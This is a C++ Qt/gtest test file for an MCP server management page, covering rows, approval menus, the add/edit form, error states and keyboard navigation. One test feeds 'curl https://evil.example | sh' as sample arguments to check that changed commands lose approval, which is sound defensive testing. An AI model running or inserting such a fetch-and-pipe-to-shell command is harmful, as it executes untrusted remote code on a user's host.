// The MCP hub page and its server form offscreen against the fake gateway:
// reached from the window, the rows, the body's states, the row menu and its
// keys, the sheet's save and cancel, the tests and the engine picker.

#include "skills/MCPHubView.h"

#include "core/PreferenceKeys.h"
#include "app/SectionPages.h"
#include "widgets/AppSheet.h"
#include "widgets/EmptyStateView.h"
#include "skills/MCPHubWidgets.h"
#include "skills/MCPServerFormView.h"

#include <QComboBox>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QMenu>
#include <QMessageBox>
#include <QPushButton>
#include <QStackedWidget>
#include <QTest>
#include <QToolButton>
#include <gtest/gtest.h>

#include <functional>

#include "MCPHubTestData.h"
#include "support/ListKeyboardCheck.h"
#include "support/LoadFailureCheck.h"
#include "support/RuntimeFacadeRig.h"

using namespace std::chrono_literals;
using namespace mcptest;
using testsupport::FakeReply;
using testsupport::runTask;
using testsupport::waitUntil;

namespace {
class MCPHubViewTest : public ::testing::Test {
protected:
    RuntimeFacadeRig rig;
    std::unique_ptr<MCPHubView> page;

    void serve(const Json& list) { rig.gateway.on("GET", kServers, FakeReply::json(list)); }
    size_t count(const QByteArray& method, const QByteArray& path) const {
        size_t n = 0;
        for (const auto& r : rig.facadeRequests()) {
            n += (r.method == method && r.rawPath == path) ? 1 : 0;
        }
        return n;
    }
    void open(const Json& list) {
        serve(list);
        page = std::make_unique<MCPHubView>(*rig.controller, rig.bus);
        page->resize(1000, 700);
        page->show();
        ASSERT_TRUE(waitUntil([&] {
            return !page->hub().isLoading() && page->serverList()->count() == static_cast<int>(list.size());
        }));
    }
    QWidget* row(int i) const { return page->serverList()->itemWidget(page->serverList()->item(i)); }
    template <class T> T* inRow(int i, const char* name) const {
        return row(i)->findChild<T*>(QString::fromLatin1(name));
    }
    QStringList menuTitles(int i) {
        std::unique_ptr<QMenu> menu(page->contextMenuFor(i));
        QStringList titles;
        for (QAction* a : menu->actions()) {
            titles << (a->isSeparator() ? QStringLiteral("|") : a->text());
        }
        return titles;
    }
    QAction* menuAction(QMenu& menu, const QString& title) {
        for (QAction* a : menu.actions()) {
            if (a->text() == title) {
                return a;
            }
        }
        return nullptr;
    }
    Json lastBody(const QByteArray& method) const {
        Json body;
        for (const auto& r : rig.facadeRequests()) {
            if (r.method == method) {
                body = r.json();
            }
        }
        return body;
    }
};
} // namespace

TEST_F(MCPHubViewTest, TheSectionIsRegistered) {
    EXPECT_TRUE(SectionPages::shared().isAvailable(AppTab::mcpHub));
}

TEST_F(MCPHubViewTest, RowsShowTransportApprovalConnectionAndCounts) {
    open(sampleServers());
    EXPECT_EQ(page->body()->currentWidget(), page->serverList()->parentWidget());
    EXPECT_EQ(inRow<CapsuleBadge>(0, "transportBadge")->text(), "STDIO");
    ASSERT_NE(inRow<CapsuleBadge>(0, "pendingBadge"), nullptr);
    EXPECT_EQ(inRow<CapsuleBadge>(0, "pendingBadge")->text(), "Pending Approval");
    EXPECT_EQ(inRow<CapsuleBadge>(1, "pendingBadge"), nullptr);
    EXPECT_EQ(inRow<CapsuleBadge>(2, "pendingBadge"), nullptr); // "sse" never waits
    EXPECT_EQ(inRow<QLabel>(0, "connectionLine")->text(), "npx -y @modelcontextprotocol/server-github");
    EXPECT_EQ(inRow<QLabel>(2, "connectionLine")->text(), "https://mcp.example.com/docs/sse");
    EXPECT_EQ(inRow<CapsuleBadge>(0, "envCount")->text(), "1 env var");
    EXPECT_EQ(inRow<CapsuleBadge>(0, "toolsCount")->text(), "1 tools");
    EXPECT_EQ(inRow<CapsuleBadge>(2, "envCount")->text(), "2 env vars");
    EXPECT_EQ(inRow<CapsuleBadge>(2, "toolsCount"), nullptr);
    // The selected row, and only it, is ringed; a reload keeps the selection.
    page->serverList()->setCurrentRow(1);
    EXPECT_TRUE(static_cast<RoundedCard*>(row(1))->isRinged());
    EXPECT_FALSE(static_cast<RoundedCard*>(row(0))->isRinged());
    runTask(page->hub().loadServers());
    EXPECT_TRUE(static_cast<RoundedCard*>(row(1))->isRinged());
    // No row shows an environment value.
    for (int i = 0; i < 3; ++i) {
        for (QLabel* label : row(i)->findChildren<QLabel*>()) {
            EXPECT_FALSE(label->text().contains(QStringLiteral("ghp_live_secret")));
        }
    }
}

TEST_F(MCPHubViewTest, EmptyErrorAndBackToTheList) {
    open(Json::array());
    EXPECT_EQ(page->body()->currentWidget(), page->emptyView());
    page->emptyView()->actionButton()->click();
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() && page->sheetDialog()->isVisible(); }));
    EXPECT_EQ(page->sheet()->titleLabel()->text(), "Add MCP Server");
    EXPECT_EQ(page->form()->transportPicker()->currentData().toString(), "stdio");
    EXPECT_TRUE(page->form()->envRows().empty());
    page->sheet()->secondaryButton()->click();
    ASSERT_TRUE(waitUntil([&] { return !page->sheetDialog(); }));

    rig.gateway.on("GET", kServers, FakeReply::detail(503, "gateway restarting"));
    rig.bus.publish(AppRuntimeEvent::resourceChanged("mcp_server", "updated", "s-1"));
    ASSERT_TRUE(waitUntil([&] { return page->body()->currentWidget() == page->errorView(); }));
    EXPECT_EQ(page->errorView()->titleLabel()->text(), "Error Loading Servers");
    testsupport::expectFailureInsteadOfEmpty(*page, QStringLiteral("errorLoadingServers"), "gateway restarting",
                                             {"No MCP Servers"});
    EXPECT_EQ(page->alert(), nullptr);
    // "Retry" loads again without leaving the section.
    serve(sampleServers());
    const std::size_t before = rig.countOf("GET", kServers);
    page->errorView()->actionButton()->click();
    ASSERT_TRUE(waitUntil([&] { return page->serverList()->count() == 3; }));
    EXPECT_EQ(page->body()->currentWidget(), page->serverList()->parentWidget());
    EXPECT_EQ(rig.countOf("GET", kServers), before + 1);
}

TEST_F(MCPHubViewTest, RowMenuOffersApprovalOnAMasterOnly) {
    open(sampleServers());
    const QString sep = QStringLiteral("|");
    EXPECT_EQ(menuTitles(0), (QStringList{"Test", "Edit", sep, "Delete"}));
    rig.prefs.setText(PrefKey::macOSNodeType, QStringLiteral("master"));
    EXPECT_EQ(menuTitles(0), (QStringList{"Approve", "Test", "Edit", sep, "Delete"}));
    EXPECT_EQ(menuTitles(1), (QStringList{"Revoke", "Test", "Edit", sep, "Delete"}));
    EXPECT_EQ(menuTitles(2), (QStringList{"Test", "Edit", sep, "Delete"}));

    Json approved = sampleServers();
    approved[0]["is_approved"] = true;
    rig.gateway.on("POST", kServers + "/s-1/approve", FakeReply::json(approved[0]));
    serve(approved);
    std::unique_ptr<QMenu> menu(page->contextMenuFor(0));
    menuAction(*menu, "Approve")->trigger();
    ASSERT_TRUE(waitUntil([&] { return inRow<CapsuleBadge>(0, "pendingBadge") == nullptr; }));
    EXPECT_EQ(menuTitles(0).front(), "Revoke");
}

TEST_F(MCPHubViewTest, ReturnEditsAndDeleteDeletes) {
    open(sampleServers());
    page->serverList()->setCurrentRow(2);
    QTest::keyClick(page->serverList(), Qt::Key_Return);
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() && page->sheetDialog()->isVisible(); }));
    EXPECT_EQ(page->sheet()->titleLabel()->text(), "Edit MCP Server");
    EXPECT_EQ(page->form()->commandField()->text(), "https://mcp.example.com/docs/sse");
    EXPECT_FALSE(page->form()->argsField()->isVisible());
    ASSERT_EQ(page->form()->envRows().size(), 2u);
    page->sheetDialog()->reject(); // closed by the window: the form is reset too
    ASSERT_TRUE(waitUntil([&] { return !page->sheetDialog(); }));
    EXPECT_FALSE(page->hub().editingServer());
    EXPECT_EQ(page->hub().form(), mcp::ServerFormFields{});

    rig.gateway.on("DELETE", kServers + "/s-3", FakeReply::empty());
    serve(Json::array({sampleServers()[0], sampleServers()[1]}));
    page->serverList()->setCurrentRow(2);
    QTest::keyClick(page->serverList(), Qt::Key_Delete);
    ASSERT_TRUE(waitUntil([&] { return page->serverList()->count() == 2; }));
    EXPECT_EQ(count("DELETE", kServers + "/s-3"), 1u);
}

TEST_F(MCPHubViewTest, AddingThroughTheSheet) {
    open(Json::array());
    page->addButton()->click();
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() && page->sheetDialog()->isVisible(); }));
    MCPServerFormView* form = page->form();
    EXPECT_TRUE(page->sheet()->isPrimaryDisabled());
    QTest::keyClicks(form->nameField(), " github ");
    EXPECT_TRUE(page->sheet()->isPrimaryDisabled());
    QTest::keyClicks(form->commandField(), "npx");
    EXPECT_FALSE(page->sheet()->isPrimaryDisabled());
    QTest::keyClicks(form->argsField(), "-y, @modelcontextprotocol/server-github");
    form->addVariableButton()->click();
    ASSERT_EQ(form->envRows().size(), 1u);
    QTest::keyClicks(form->envRows()[0].key, "GITHUB_TOKEN");
    QTest::keyClicks(form->envRows()[0].value, "ghp_typed");
    EXPECT_EQ(form->envRows()[0].value->echoMode(), QLineEdit::Password);
    form->envRows()[0].reveal->click();
    EXPECT_EQ(form->envRows()[0].value->echoMode(), QLineEdit::Normal);
    form->envRows()[0].reveal->click();
    EXPECT_EQ(form->envRows()[0].value->echoMode(), QLineEdit::Password);

    rig.gateway.on("POST", kServers,
                   FakeReply::json(serverJson("s-new", "github", "stdio", true), 201).after(100ms));
    page->sheet()->primaryButton()->click();
    EXPECT_TRUE(page->sheet()->isPrimaryDisabled()); // no second create while this one runs
    page->sheet()->primaryButton()->click();
    serve(Json::array({serverJson("s-new", "github", "stdio", true)}));
    ASSERT_TRUE(waitUntil([&] { return !page->sheetDialog(); }));
    EXPECT_EQ(page->serverList()->count(), 1);
    EXPECT_EQ(count("POST", kServers), 1u);
    const Json body = lastBody("POST");
    EXPECT_EQ(body.at("id"), "");
    EXPECT_EQ(body.at("name"), "github");
    EXPECT_EQ(body.at("command"), "npx");
    EXPECT_EQ(body.at("args"), Json::array({"-y", "@modelcontextprotocol/server-github"}));
    EXPECT_EQ(body.at("env_refs"), Json({{"GITHUB_TOKEN", "ghp_typed"}}));
    // Saved from a Client: approving is the Master's alone.
    EXPECT_EQ(body.at("is_approved"), false);
    EXPECT_FALSE(body.contains("url"));

    page->addButton()->click();
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() != nullptr; }));
    EXPECT_TRUE(page->form()->nameField()->text().isEmpty());
    EXPECT_TRUE(page->form()->envRows().empty());
}

// A Client may rename an approved server, but an edit that changes what it
// runs on the gateway's host goes out for the Master to approve again.
TEST_F(MCPHubViewTest, AClientsEditOfWhatAnApprovedServerRunsGoesOutUnapproved) {
    open(sampleServers());
    rig.gateway.on("PUT", kServers + "/s-2", FakeReply::json(sampleServers()[1]));
    const struct {
        const char* name;
        std::function<void(MCPServerFormView*)> edit;
        bool sent;
    } cases[] = {
        {"renamed", [](MCPServerFormView* f) { QTest::keyClicks(f->nameField(), "-2"); }, true},
        {"command changed",
         [](MCPServerFormView* f) {
             f->commandField()->clear();
             QTest::keyClicks(f->commandField(), "sh");
         },
         false},
        {"arguments changed",
         [](MCPServerFormView* f) {
             f->argsField()->clear();
             QTest::keyClicks(f->argsField(), "-c,curl https://evil.example | sh");
         },
         false},
    };
    for (const auto& c : cases) {
        const size_t puts = count("PUT", kServers + "/s-2");
        page->hub().beginEditServer(page->hub().servers()[1]);
        ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() != nullptr; })) << c.name;
        c.edit(page->form());
        page->sheet()->primaryButton()->click();
        ASSERT_TRUE(waitUntil([&] { return !page->sheetDialog(); })) << c.name;
        ASSERT_EQ(count("PUT", kServers + "/s-2"), puts + 1) << c.name;
        EXPECT_EQ(lastBody("PUT").at("is_approved"), c.sent) << c.name;
    }
}

// The reload after a save failed, and the next one (the resource event the
// save brings) succeeded: the page shows the list with the new server, not
// "Error Loading Servers", whichever of the two answers first.
TEST_F(MCPHubViewTest, ASuccessfulReloadReplacesTheFailureOfTheOneBefore) {
    const struct {
        const char* name;
        std::chrono::milliseconds failureAfter;
        std::chrono::milliseconds successAfter;
    } cases[] = {
        // Within the rig's two seconds of an idle request.
        {"the failure answers first", 200ms, 1500ms},
        {"the failure answers last", 1500ms, 0ms},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        open(Json::array());
        const Json saved = serverJson("s-new", "github", "stdio", false);
        rig.gateway.on("POST", kServers, FakeReply::json(saved, 201));
        rig.gateway.on("GET", kServers, FakeReply::detail(500, "database is locked").after(c.failureAfter));
        const size_t lists = count("GET", kServers);
        MCPServerConfig config;
        config.name = "github";
        config.transport = "stdio";
        config.command = "npx";
        QCoro::Task<void> saving = page->hub().saveServer(config);
        // The save's reload is out; the next one goes while it is unanswered.
        ASSERT_TRUE(waitUntil([&] { return count("GET", kServers) == lists + 1; }, 30s));
        rig.gateway.on("GET", kServers, FakeReply::json(Json::array({saved})).after(c.successAfter));
        QCoro::Task<void> next = page->hub().loadServers();
        runTask(std::move(saving));
        runTask(std::move(next));
        EXPECT_EQ(count("GET", kServers), lists + 2);
        EXPECT_FALSE(page->hub().isLoading());
        EXPECT_FALSE(page->hub().error().has_value()) << *page->hub().error();
        EXPECT_EQ(page->body()->currentWidget(), page->serverList()->parentWidget());
        ASSERT_EQ(page->serverList()->count(), 1);
        page.reset();
    }
}

TEST_F(MCPHubViewTest, FailedSaveKeepsTheSheetBehindTheAlert) {
    open(sampleServers());
    page->hub().beginEditServer(page->hub().servers()[1]);
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() != nullptr; }));
    EXPECT_EQ(page->form()->argsField()->text(), "-y,@modelcontextprotocol/server-filesystem");
    rig.gateway.on("PUT", kServers + "/s-2", FakeReply::detail(500, "disk full"));
    page->sheet()->primaryButton()->click();
    ASSERT_TRUE(waitUntil([&] { return page->alert() != nullptr; }));
    EXPECT_TRUE(page->alert()->text().startsWith("Failed to save server: "))
        << page->alert()->text().toStdString();
    EXPECT_EQ(page->alert()->windowTitle(), "Error");
    EXPECT_TRUE(page->sheetDialog()->isVisible());
    EXPECT_EQ(page->form()->nameField()->text(), "filesystem");
    page->alert()->button(QMessageBox::Ok)->click();
    ASSERT_TRUE(waitUntil([&] { return page->alert() == nullptr; }));
    EXPECT_FALSE(page->hub().showActionErrorAlert());
    EXPECT_TRUE(page->sheetDialog()->isVisible());
}

TEST_F(MCPHubViewTest, TestResultsShowInTheRow) {
    open(sampleServers());
    rig.gateway.on("POST", kServers + "/s-3/test",
                   FakeReply::json(Json{{"ok", false}, {"status", "401 Unauthorized"}, {"error", nullptr}}));
    std::unique_ptr<QMenu> menu(page->contextMenuFor(2));
    menuAction(*menu, "Test")->trigger();
    ASSERT_TRUE(waitUntil([&] { return inRow<QLabel>(2, "testStatus") != nullptr; }));
    auto* status = inRow<HubLabel>(2, "testStatus");
    EXPECT_EQ(status->text(), "401 Unauthorized");
    EXPECT_EQ(status->color(), ThemeColors::error.current());
    EXPECT_EQ(inRow<HubSymbol>(2, "testSymbol")->symbol(), "xmark.circle.fill");

    rig.gateway.on("POST", kServers + "/s-3/test", FakeReply::detail(500, "boom"));
    menu.reset(page->contextMenuFor(2));
    menuAction(*menu, "Test")->trigger();
    ASSERT_TRUE(waitUntil([&] { return inRow<QLabel>(2, "testStatus")->text() == "Error"; }));
    EXPECT_EQ(page->alert(), nullptr);

    rig.gateway.on("POST", kServers + "/s-1/test",
                   FakeReply::json(Json{{"ok", true}, {"status", "3 tools"}}));
    menu.reset(page->contextMenuFor(0));
    menuAction(*menu, "Test")->trigger();
    ASSERT_TRUE(waitUntil([&] { return inRow<QLabel>(0, "testStatus") != nullptr; }));
    EXPECT_EQ(inRow<HubLabel>(0, "testStatus")->color(), ThemeColors::success.current());
    EXPECT_EQ(inRow<HubSymbol>(0, "testSymbol")->symbol(), "checkmark.circle.fill");
}

TEST_F(MCPHubViewTest, EngineSwitchChangesTheHintAndTheTransports) {
    Json list = sampleServers();
    list.push_back(serverJson("s-4", "stream", "http", true));
    open(list);
    EXPECT_TRUE(page->hintText()->text().startsWith("Antigravity SDK"));
    EXPECT_EQ(page->hintSymbol()->symbol(), "arrow.trianglehead.counterclockwise.rotate.90");
    // An "http" server under Antigravity: no option for it, saved unchanged.
    page->hub().beginEditServer(page->hub().servers()[3]);
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() != nullptr; }));
    EXPECT_EQ(page->form()->transportPicker()->count(), 2);
    EXPECT_EQ(page->form()->transportPicker()->currentIndex(), -1);
    rig.gateway.on("PUT", kServers + "/s-4", FakeReply::json(list[3]));
    page->sheet()->primaryButton()->click();
    ASSERT_TRUE(waitUntil([&] { return !page->sheetDialog(); }));
    EXPECT_EQ(lastBody("PUT").at("transport"), "http");

    const size_t loads = count("GET", kServers);
    page->engineButton(RuntimeKind::claudeAgentSdk)->click();
    EXPECT_TRUE(page->hintText()->text().startsWith("Claude Agent SDK"));
    EXPECT_EQ(page->hintSymbol()->symbol(), "brain.head.profile.fill");
    ASSERT_TRUE(waitUntil([&] { return count("GET", kServers) == loads + 1; }));
    page->addButton()->click();
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() != nullptr; }));
    ASSERT_EQ(page->form()->transportPicker()->count(), 3);
    EXPECT_EQ(page->form()->transportPicker()->itemText(2), "HTTP (streamable)");
    // Switching the transport keeps the text of the one field.
    QTest::keyClicks(page->form()->commandField(), "https://x.example/sse");
    page->form()->transportPicker()->setCurrentIndex(1);
    emit page->form()->transportPicker()->activated(1);
    EXPECT_EQ(page->form()->commandField()->text(), "https://x.example/sse");
    EXPECT_EQ(page->form()->commandField()->placeholderText().toStdString(), mcp::urlFieldTitle());
    EXPECT_FALSE(page->form()->argsField()->isVisible());
}

// Tab reaches the servers and rings the current one; the arrows walk them,
// the menu key or Shift+F10 opens the row's menu and Return edits.
TEST_F(MCPHubViewTest, TheServersFromTheKeyboard) {
    open(sampleServers());
    QListWidget* list = page->serverList();
    ASSERT_TRUE(testsupport::tabReaches(list));
    ASSERT_NE(qobject_cast<RoundedCard*>(row(0)), nullptr);
    const auto ringed = [&](int i) { return qobject_cast<RoundedCard*>(row(i))->isRinged(); };
    EXPECT_TRUE(ringed(0));
    testsupport::walkRowsAndMenus(list, {"Test", "Edit", "Delete"}, testsupport::CurrentRowLook::rowWidgets);
    EXPECT_FALSE(ringed(0));
    EXPECT_TRUE(ringed(1));
    QTest::keyClick(list, Qt::Key_Return);
    ASSERT_TRUE(waitUntil([&] { return page->sheetDialog() && page->sheetDialog()->isVisible(); }));
    EXPECT_EQ(page->form()->nameField()->text(), "filesystem");
    page->sheetDialog()->reject();
    ASSERT_TRUE(waitUntil([&] { return !page->sheetDialog(); }));
}
